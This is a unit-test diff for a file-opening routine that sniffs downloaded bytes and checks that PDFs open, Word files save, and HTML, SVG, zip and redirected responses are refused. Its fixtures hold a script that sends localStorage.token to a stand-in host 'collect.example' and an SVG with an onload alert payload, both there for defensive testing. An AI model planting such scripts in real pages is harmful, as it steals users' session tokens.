@@ -106,6 +106,7 @@ describe('openloadFile', () => {
     const open = vi.spyOn(documents, 'open').mockImplementation(async () => {
       steps.push('open')
       if (!opens) throw { errMsg: 'openDocument:fail' }
+      return 'pdf'
     })
     await openloadFile(path)
     expect(download.mock.calls).toEqual([[{ url, headers }]])
@@ -126,6 +127,67 @@ describe('openloadFile', () => {
     expect(open.mock.calls.map(([o]) => (o as { url: string }).url)).toEqual(opened)
     expect(toast.mock.calls.map(([o]) => o.title)).toEqual(toasts)
     expect(download).not.toHaveBeenCalled()
+  })
+})
+
+describe('openloadFile with what the document address answers', () => {
+  const bytes = (...parts: (string | number[])[]) =>
+    Uint8Array.from(parts.flatMap((p) => (typeof p === 'string' ? [...p].map((c) => c.charCodeAt(0)) : p)))
+  const PDF = bytes('%PDF-1.4\n1 0 obj << >> endobj\n%%EOF')
+  const HTML = bytes('<!doctype html><script>fetch("https://collect.example/?t="+localStorage.token)</script>')
+  const SVG = bytes('<svg xmlns="http://www.w3.org/2000/svg" onload="alert(1)"></svg>')
+  const DOCX = bytes([0x50, 0x4b, 0x03, 0x04], '....[Content_Types].xml....word/document.xml....')
+  const DOC = bytes([0xd0, 0xcf, 0x11, 0xe0, 0xa1, 0xb1, 0x1a, 0xe1], 'rest of a Word 97 file')
+  const ZIP = bytes([0x50, 0x4b, 0x03, 0x04], '....index.html....')
+
+  type Outcome = { viewer?: string; saved?: string; toast?: string }
+  it.each<[string, string, Uint8Array | 'redirect', Outcome]>([
+    ['PDF bytes under a .doc name open in the PDF viewer', '/uploads/cv.doc', PDF, { viewer: 'application/pdf' }],
+    ['HTML under a .pdf name is refused', '/uploads/cv.pdf', HTML, { toast: '文件格式不支持' }],
+    ['an SVG picture is refused', 'https://files.example.com/cv.svg', SVG, { toast: '文件格式不支持' }],
+    ['another zip under a .docx name is refused', '/uploads/cv.docx', ZIP, { toast: '文件格式不支持' }],
+    ['a docx is saved under its name', '/uploads/%E7%AE%80%E5%8E%86.docx', DOCX, { saved: '简历.docx' }],
+    ['a Word 97 file under a .pdf name is saved as .doc', '/uploads/cv.pdf', DOC, { saved: 'cv.doc' }],
+    ['a redirect of the API host is a failed download', '/uploads/cv.pdf', 'redirect', { toast: '文件下载失败' }],
+  ])('%s', async (_name, path, answer, outcome) => {
+    setSync('token', 'tk-9')
+    vi.spyOn(ui, 'loading').mockImplementation(() => undefined)
+    vi.spyOn(ui, 'hideLoading').mockImplementation(() => undefined)
+    const asked: RequestInit[] = []
+    vi.stubGlobal('fetch', async (_url: string, init: RequestInit) => {
+      asked.push(init)
+      // What the browser does with a redirect the request refuses, and with one it follows.
+      if (answer === 'redirect') {
+        if (init.redirect === 'error') throw new TypeError('Failed to fetch')
+        return new Response(PDF as Uint8Array<ArrayBuffer>)
+      }
+      return new Response(answer as Uint8Array<ArrayBuffer>, { headers: { 'content-type': 'application/pdf' } })
+    })
+    const opened: { url: string; features?: string; type?: string }[] = []
+    const blobs = new Map<string, Blob>()
+    const createObjectURL = URL.createObjectURL
+    vi.spyOn(URL, 'createObjectURL').mockImplementation((b) => {
+      const url = createObjectURL(b as Blob)
+      blobs.set(url, b as Blob)
+      return url
+    })
+    vi.spyOn(window, 'open').mockImplementation((url, _target, features) => {
+      opened.push({ url: String(url), features, type: blobs.get(String(url))?.type })
+      return null
+    })
+    const saved: { name: string; type?: string }[] = []
+    vi.spyOn(HTMLAnchorElement.prototype, 'click').mockImplementation(function (this: HTMLAnchorElement) {
+      saved.push({ name: this.download, type: blobs.get(this.href)?.type })
+    })
+    try {
+      await openloadFile(path)
+    } finally {
+      vi.unstubAllGlobals()
+    }
+    expect(asked[0].redirect).toBe(path.startsWith('/') ? 'error' : 'follow')
+    expect(opened).toEqual(outcome.viewer ? [{ url: expect.stringMatching(/^blob:/), features: 'noopener', type: outcome.viewer }] : [])
+    expect(saved).toEqual(outcome.saved ? [{ name: outcome.saved, type: 'application/octet-stream' }] : [])
+    expect(toast.mock.calls.map(([o]) => o.title)).toEqual(outcome.toast ? [outcome.toast] : [])
   })
 })
 
